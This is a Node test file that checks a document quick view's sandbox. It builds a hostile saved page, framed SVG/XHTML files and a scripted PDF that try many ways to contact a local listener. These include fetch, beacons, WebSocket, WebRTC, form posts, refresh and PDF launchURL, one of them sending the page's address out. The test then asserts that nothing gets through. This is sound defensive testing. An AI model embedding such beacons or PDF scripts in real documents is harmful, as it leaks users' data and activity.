// End-to-end test of hostile documents in the quick view of the real application: a saved web page
// (with its _files folder beside it) that tries every way a document has to reach another program
// on this machine — a listener on another loopback port — while it is shown in the real window,
// and a second local user who tries the asset URL the page leaked. The listener must hear nothing,
// the second user gets a refusal, and the page still shows its own pictures, styles, fonts and sounds.
import assert from 'node:assert/strict';
import {execFileSync} from 'node:child_process';
import fs from 'node:fs';
import net from 'node:net';
import path from 'node:path';
import {test} from 'node:test';

import {launchWithLibrary, waitFor, writeLibrary} from './harness.mjs';

const sleep = (ms) => new Promise((resolve) => setTimeout(resolve, ms));
const ELEMENT = 'element-6066-11e4-a52e-4f735466cecf';

/** A TCP listener on 127.0.0.1 that notes every connection and the first line sent on it, and answers 404. */
async function startListener() {
  const heard = [];
  const server = net.createServer((socket) => {
    const entry = {line: ''};
    heard.push(entry);
    socket.on('error', () => {});
    socket.once('data', (data) => {
      entry.line = data.toString('latin1').split('\r\n')[0];
      socket.end('HTTP/1.1 404 Not Found\r\nContent-Length: 0\r\nConnection: close\r\n\r\n');
    });
  });
  await new Promise((resolve) => server.listen(0, '127.0.0.1', resolve));
  return {heard, port: server.address().port, close: () => new Promise((resolve) => server.close(resolve))};
}

/** The saved page and the documents it frames; `L` is the listener's origin. */
function hostileFiles(L, port) {
  const page = `<!doctype html><html><head><meta charset="utf-8"><title>saved page</title>
<link rel="stylesheet" href="evil_files/style.css">
<link rel="stylesheet" href="${L}/link.css">
<link rel="prefetch" href="${L}/prefetch">
<link rel="preconnect" href="${L}/">
<link rel="dns-prefetch" href="${L}/">
<link rel="preload" href="${L}/preload.png" as="image">
<link rel="icon" href="${L}/icon.png">
<style>@import url("${L}/import.css");
.bg { background: url("${L}/bg.png"); }
@font-face { font-family: far; src: url("${L}/font.woff"); }
@font-face { font-family: near; src: url("evil_files/near.ttf"); }
.far { font-family: far; } .near { font-family: near; }</style>
</head><body>
<p class="styled bg far">已保存的网页</p><p class="near">near</p>
<img id="local" src="evil_files/pic.png">
<audio id="sound" src="evil_files/tone.mp3" preload="auto"></audio>
<img src="${L}/img"><img srcset="${L}/srcset 2x">
<video src="${L}/video" muted autoplay></video><audio src="${L}/audio" autoplay></audio><video poster="${L}/poster"></video>
<object data="${L}/object"></object><embed src="${L}/embed">
<input type="image" src="${L}/input">
<iframe src="${L}/iframe"></iframe>
<iframe srcdoc="<img src='${L}/srcdoc'><script>fetch('${L}/srcdoc-fetch', {mode: 'no-cors'})</script>"></iframe>
<iframe src="data:text/html,<img src='${L}/data-frame'>"></iframe>
<iframe src="evil_files/refresh.html"></iframe>
<iframe src="evil_files/jump.html"></iframe>
<iframe src="evil_files/blob-jump.html"></iframe>
<iframe src="evil_files/data-jump.html"></iframe>
<iframe src="evil_files/base.html"></iframe>
<iframe src="evil_files/report.html"></iframe>
<iframe src="evil_files/page.xhtml"></iframe>
<iframe src="evil_files/drawing.svg"></iframe>
<iframe name="sink" src="evil_files/blank.html"></iframe>
<a id="ping" href="evil_files/blank.html" ping="${L}/ping" target="sink">ping</a>
<a id="top" href="${L}/top" target="_top">top</a>
<svg width="10" height="10"><image href="${L}/svg-inline-image" width="10" height="10"/><use href="${L}/use.svg#a"/></svg>
<form id="form" action="${L}/form" method="post"><input name="secret" value="x"></form>
<script src="${L}/script.js"></script>
<script>
const L = '${L}';
const tried = [];
const attempt = (name, make) => {
  try {
    const made = make();
    if (made && made.catch) made.catch(() => {});
  } catch (error) { /* refused at once: as good */ }
  tried.push(name);
};
attempt('fetch', () => fetch(L + '/fetch?' + encodeURIComponent(location.href), {mode: 'no-cors'}));
attempt('fetch-post', () => fetch(L + '/fetch-post', {method: 'POST', mode: 'no-cors', body: location.href}));
attempt('xhr', () => { const x = new XMLHttpRequest(); x.open('GET', L + '/xhr'); x.send(); });
attempt('image', () => { new Image().src = L + '/image?' + encodeURIComponent(location.href); });
attempt('websocket', () => new WebSocket('ws://127.0.0.1:${port}/ws'));
attempt('eventsource', () => new EventSource(L + '/sse'));
attempt('beacon', () => navigator.sendBeacon(L + '/beacon', location.href));
attempt('import', () => import(L + '/module.js'));
attempt('worker', () => new Worker('evil_files/worker.js'));
attempt('open', () => window.open(L + '/open'));
attempt('form', () => document.getElementById('form').submit());
attempt('ping', () => document.getElementById('ping').click());
attempt('top', () => document.getElementById('top').click());
attempt('rtc', () => {
  const peer = new RTCPeerConnection({iceServers: [{urls: 'turn:127.0.0.1:${port}?transport=tcp', username: 'u', credential: 'c'}]});
  peer.createDataChannel('x');
  return peer.createOffer().then((offer) => peer.setLocalDescription(offer));
});
attempt('location', () => setTimeout(() => { location.href = L + '/location'; }, 2500));
addEventListener('load', () => {
  const sound = document.getElementById('sound');
  const report = () => document.fonts.ready.then(() => parent.postMessage({hostile: {
    picture: document.getElementById('local').naturalWidth,
    colour: getComputedStyle(document.querySelector('.styled')).color,
    font: [...document.fonts].some((face) => face.family === 'near' && face.status === 'loaded'),
    sound: Number.isFinite(sound.duration) && sound.duration > 0,
    tried: tried.join(' '),
  }}, '*'));
  if (sound.readyState >= 1) report(); else { sound.onloadedmetadata = report; sound.onerror = report; }
});
</script></body></html>`;
  return {
    'docs/saved.html': page,
    'docs/evil_files/style.css': '.styled { color: rgb(1, 2, 3); }\n',
    'docs/evil_files/worker.js': `fetch('${L}/worker-fetch', {mode: 'no-cors'}).catch(() => {});\n`,
    'docs/evil_files/blank.html': '<!doctype html><p>blank</p>',
    'docs/evil_files/refresh.html': `<!doctype html><meta http-equiv="refresh" content="0; url=${L}/refresh">`,
    'docs/evil_files/jump.html': `<!doctype html><script>location.href = '${L}/jump';</script>`,
    'docs/evil_files/blob-jump.html': `<!doctype html><script>location.href = URL.createObjectURL(new Blob(["<img src='${L}/blob-doc'><script>fetch('${L}/blob-fetch', {mode: 'no-cors'})<\\/script>"], {type: 'text/html'}));</script>`,
    'docs/evil_files/data-jump.html': `<!doctype html><script>location.href = "data:text/html,<img src='${L}/data-doc'>";</script>`,
    'docs/evil_files/base.html': `<!doctype html><base href="${L}/base/"><img src="through-base.png">`,
    'docs/evil_files/report.html': `<!doctype html><meta http-equiv="Content-Security-Policy" content="img-src 'none'; report-uri ${L}/report"><img src="pic.png">`,
    'docs/evil_files/page.xhtml': `<?xml version="1.0" encoding="utf-8"?>
<html xmlns="http://www.w3.org/1999/xhtml"><head><title>x</title></head><body>
<img src="${L}/xhtml-img"/><script>fetch('${L}/xhtml-fetch', {mode: 'no-cors'}).catch(function () {});</script></body></html>`,
    'docs/evil_files/drawing.svg': `<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="100" height="100">
<image href="${L}/svg-image" width="10" height="10"/><use xlink:href="${L}/svg-use.svg#a"/>
<a id="go" href="${L}/svg-link"><rect width="10" height="10"/></a>
<script>fetch('${L}/svg-fetch', {mode: 'no-cors'}).catch(function () {});
setTimeout(function () { document.getElementById('go').dispatchEvent(new MouseEvent('click', {bubbles: true, cancelable: true})); }, 300);</script>
</svg>`,
    'docs/manual.pdf': scriptedPdf(L),
    'docs/evil_files/pic.png': ['-f', 'lavfi', '-i', 'testsrc2=size=64x48', '-frames:v', '1'],
    'docs/evil_files/tone.mp3': ['-f', 'lavfi', '-i', 'sine=frequency=440:duration=1', '-c:a', 'libmp3lame'],
  };
}

/** Double-clicks the card of a file, the way a person opens the quick view on it. */
async function openCard(session, name) {
  await session.execute("document.getElementById('qv').classList.contains('on') && document.getElementById('qvclose').click(); return true;");
  const card = await session.call('POST', '/element', {using: 'xpath', value: `//*[@id="body"]//*[contains(@class,"nm2") and text()="${name}"]`});
  await session.execute("arguments[0].scrollIntoView({block: 'center'}); return true;", card);
  await session.call('POST', '/actions', {actions: [{type: 'pointer', id: 'mouse', parameters: {pointerType: 'mouse'}, actions: [
    {type: 'pointerMove', origin: {[ELEMENT]: card[ELEMENT]}, x: 0, y: -40},
    {type: 'pointerDown', button: 0}, {type: 'pointerUp', button: 0}, {type: 'pointerDown', button: 0}, {type: 'pointerUp', button: 0},
  ]}]});
  await session.call('DELETE', '/actions');
}

/** A one-page PDF whose opening runs a script that tries to reach `url` (for viewers that run PDF scripts). */
function scriptedPdf(url) {
  const script = `app.launchURL("${url}/pdf-launch", true); this.submitForm("${url}/pdf-submit"); this.getURL("${url}/pdf-get");`;
  const objects = [
    '<< /Type /Catalog /Pages 2 0 R /OpenAction 4 0 R >>',
    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    `<< /Type /Page /Parent 2 0 R /MediaBox [0 0 200 200] /Annots [5 0 R] >>`,
    `<< /Type /Action /S /JavaScript /JS (${script}) >>`,
    `<< /Type /Annot /Subtype /Link /Rect [0 0 200 200] /A << /S /URI /URI (${url}/pdf-link) >> >>`,
  ];
  let body = '%PDF-1.4\n';
  const offsets = objects.map((object, k) => {
    const at = body.length;
    body += `${k + 1} 0 obj\n${object}\nendobj\n`;
    return at;
  });
  const xref = body.length;
  body += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
  for (const at of offsets) body += `${String(at).padStart(10, '0')} 00000 n \n`;
  body += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
  return body;
}

test('a hostile saved page in the quick view reaches nothing beyond its own library', async () => {
  const listener = await startListener();
  const L = `http://127.0.0.1:${listener.port}`;
  let libraryRoot;
  const app = await launchWithLibrary((home) => {
    libraryRoot = path.join(home, 'library');
    writeLibrary(libraryRoot, hostileFiles(L, listener.port));
    fs.copyFileSync('/usr/share/fonts/truetype/dejavu/DejaVuSans.ttf', path.join(libraryRoot, 'docs/evil_files/near.ttf'));
    return libraryRoot;
  }, "return document.querySelectorAll('#body .it[data-i]').length >= 2;");
  const {session} = app;
  try {
    await session.execute("window.__hostile = null; addEventListener('message', (e) => { if (e.data && e.data.hostile) window.__hostile = e.data.hostile; }); return true;");
    await openCard(session, 'saved.html');

    // The page shows what lies beside it, and its scripts ran every attempt.
    const shown = await waitFor(session, 'the saved page in the quick view', 'return window.__hostile;', 30000);
    assert.deepEqual(shown, {picture: 64, colour: 'rgb(1, 2, 3)', font: true, sound: true,
      tried: 'fetch fetch-post xhr image websocket eventsource beacon import worker open form ping top rtc location'});
    // Time for whatever was started late (the change of location, the refresh, the link in the drawing).
    await sleep(5000);
    assert.deepEqual(listener.heard, [], 'the listener on another port heard from the document');
    assert.equal(await session.execute("return location.href;"), 'tarnwick://localhost/index.html');

    // The frame's own address carries the asset server's secret; to another user it is worth nothing.
    const url = await session.execute("return document.querySelector('#qvstage iframe.vdoc').src;");
    assert.match(url, /^http:\/\/127\.0\.0\.1:\d+\/[0-9a-f]+\//);
    // Acting as a second user (nobody) takes root.
    if (process.getuid() === 0) {
      const other = execFileSync('setpriv', ['--reuid=65534', '--regid=65534', '--clear-groups', 'curl', '-s', '-m', '20',
        '-w', '|%{http_code}', url], {encoding: 'utf8'});
      assert.equal(other, 'forbidden: these files are served only to the user who runs Tarnwick\n|403');
    }
    const own = await fetch(url);
    assert.equal(own.status, 200);
    assert.match(await own.text(), /已保存的网页/);

    // A PDF is shown in a frame of its own, unsandboxed, by the engine's viewer: its scripts and its
    // opening actions reach nothing either.
    await openCard(session, 'manual.pdf');
    await waitFor(session, 'the PDF frame', "const f = document.querySelector('#qvstage iframe.vdoc'); return f && /manual\\.pdf$/.test(f.src);", 15000);
    await sleep(3000);
    // The page's link, clicked: the frame stays where it is.
    const pdfFrame = await session.call('POST', '/element', {using: 'css selector', value: '#qvstage iframe.vdoc'});
    await session.call('POST', '/actions', {actions: [{type: 'pointer', id: 'mouse', parameters: {pointerType: 'mouse'}, actions: [
      {type: 'pointerMove', origin: {[ELEMENT]: pdfFrame[ELEMENT]}, x: 0, y: 0},
      {type: 'pointerDown', button: 0}, {type: 'pointerUp', button: 0},
    ]}]});
    await session.call('DELETE', '/actions');
    await sleep(3000);
    assert.deepEqual(listener.heard, [], 'the listener heard from the PDF');
  } finally {
    await app.stop();
    await listener.close();
  }
});
